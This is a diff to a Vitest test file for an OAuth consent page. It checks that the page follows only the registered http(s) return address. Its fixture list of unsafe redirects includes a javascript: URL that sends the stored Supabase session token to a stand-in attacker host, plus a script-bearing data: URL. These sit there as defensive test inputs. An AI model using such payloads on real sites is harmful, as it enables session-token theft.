@@ -1,15 +1,18 @@
 import type { SupabaseClient, User } from "@supabase/supabase-js";
-import { act, render, screen } from "@testing-library/react";
+import { act, fireEvent, render, screen } from "@testing-library/react";
 import { MemoryRouter } from "react-router-dom";
 import { describe, expect, test, vi } from "vitest";
 import { AuthContext, type AuthContextValue } from "@/auth/AuthProvider";
-import { EXPIRED_REQUEST, hostnameOf, OAuthConsentPage } from "./OAuthConsentPage";
+import { appReturnAddress, EXPIRED_REQUEST, hostnameOf, OAuthConsentPage, UNSAFE_RETURN } from "./OAuthConsentPage";
 
-function fakeClient(details: { data: unknown; error: { message: string } | null }) {
+function fakeClient(
+  details: { data: unknown; error: { message: string } | null },
+  decided: { data: unknown; error: { message: string } | null } = { data: null, error: null },
+) {
   const oauth = {
     getAuthorizationDetails: vi.fn(async () => details),
-    approveAuthorization: vi.fn(async () => ({ data: null, error: null })),
-    denyAuthorization: vi.fn(async () => ({ data: null, error: null })),
+    approveAuthorization: vi.fn(async () => decided),
+    denyAuthorization: vi.fn(async () => decided),
   };
   return { auth: { oauth } } as unknown as SupabaseClient;
 }
@@ -48,7 +51,10 @@ describe("OAuthConsentPage", () => {
 
   test("a request that was decided before leaves at once without buttons", async () => {
     const assign = renderConsent(
-      fakeClient({ data: { redirect_url: "https://app.example.com/cb?code=c1" }, error: null }),
+      fakeClient({
+        data: { redirect_url: "https://app.example.com/cb?code=c1", redirect_uri: "https://app.example.com/cb" },
+        error: null,
+      }),
     );
     await act(async () => {});
     expect(assign).toHaveBeenCalledWith("https://app.example.com/cb?code=c1");
@@ -60,5 +66,61 @@ describe("OAuthConsentPage", () => {
     renderConsent(fakeClient({ data: null, error: null }));
     await act(async () => {});
     expect(screen.getByText(EXPIRED_REQUEST)).toBeTruthy();
+  });
+});
+
+const REGISTERED = "https://app.example.com/cb";
+const UNSAFE = [
+  ["javascript:", "javascript:fetch('//evil.example.net/?'+localStorage.getItem('sb'))"],
+  ["data:", "data:text/html,<script>alert(1)</script>"],
+  ["another origin", "https://evil.example.net/cb?code=c1"],
+  ["another path", "https://app.example.com/other?code=c1"],
+  ["not a URL", "::nope"],
+];
+
+describe("appReturnAddress", () => {
+  test.each(UNSAFE)("refuses %s", (_name, url) => {
+    expect(appReturnAddress(url, REGISTERED)).toBeNull();
+  });
+  test("refuses everything when no registered address is known", () => {
+    expect(appReturnAddress("https://app.example.com/cb?code=c1", undefined)).toBeNull();
+  });
+  test("keeps the registered address with the decision's query", () => {
+    expect(appReturnAddress("https://app.example.com/cb?code=c1&state=s", REGISTERED)).toBe(
+      "https://app.example.com/cb?code=c1&state=s",
+    );
+  });
+});
+
+describe("OAuthConsentPage follows only the registered http(s) return address", () => {
+  test.each(UNSAFE)("a remembered consent answering %s stays on the page", async (_name, url) => {
+    const assign = renderConsent(fakeClient({ data: { redirect_url: url, redirect_uri: REGISTERED }, error: null }));
+    await act(async () => {});
+    expect(assign).not.toHaveBeenCalled();
+    expect(screen.getByText(UNSAFE_RETURN)).toBeTruthy();
+  });
+
+  test.each([
+    ...UNSAFE.map(([name, url]) => [`Allow answering ${name}`, "Allow", url, false] as const),
+    ["Allow answering the registered address", "Allow", `${REGISTERED}?code=c1`, true] as const,
+    ["Deny answering the registered address", "Deny", `${REGISTERED}?error=access_denied`, true] as const,
+  ])("%s", async (_name, button, url, follows) => {
+    const client = fakeClient(
+      { data: { client: { name: "Reader" }, redirect_uri: REGISTERED, scope: "openid" }, error: null },
+      { data: { redirect_url: url }, error: null },
+    );
+    const assign = renderConsent(client);
+    await act(async () => {});
+    await act(async () => {
+      fireEvent.click(screen.getByRole("button", { name: button }));
+    });
+    const oauth = client.auth.oauth as unknown as Record<string, ReturnType<typeof vi.fn>>;
+    const called = button === "Allow" ? oauth.approveAuthorization : oauth.denyAuthorization;
+    expect(called).toHaveBeenCalledWith("a1", { skipBrowserRedirect: true });
+    if (follows) expect(assign).toHaveBeenCalledWith(url);
+    else {
+      expect(assign).not.toHaveBeenCalled();
+      expect(screen.getByText(UNSAFE_RETURN)).toBeTruthy();
+    }
   });
 });
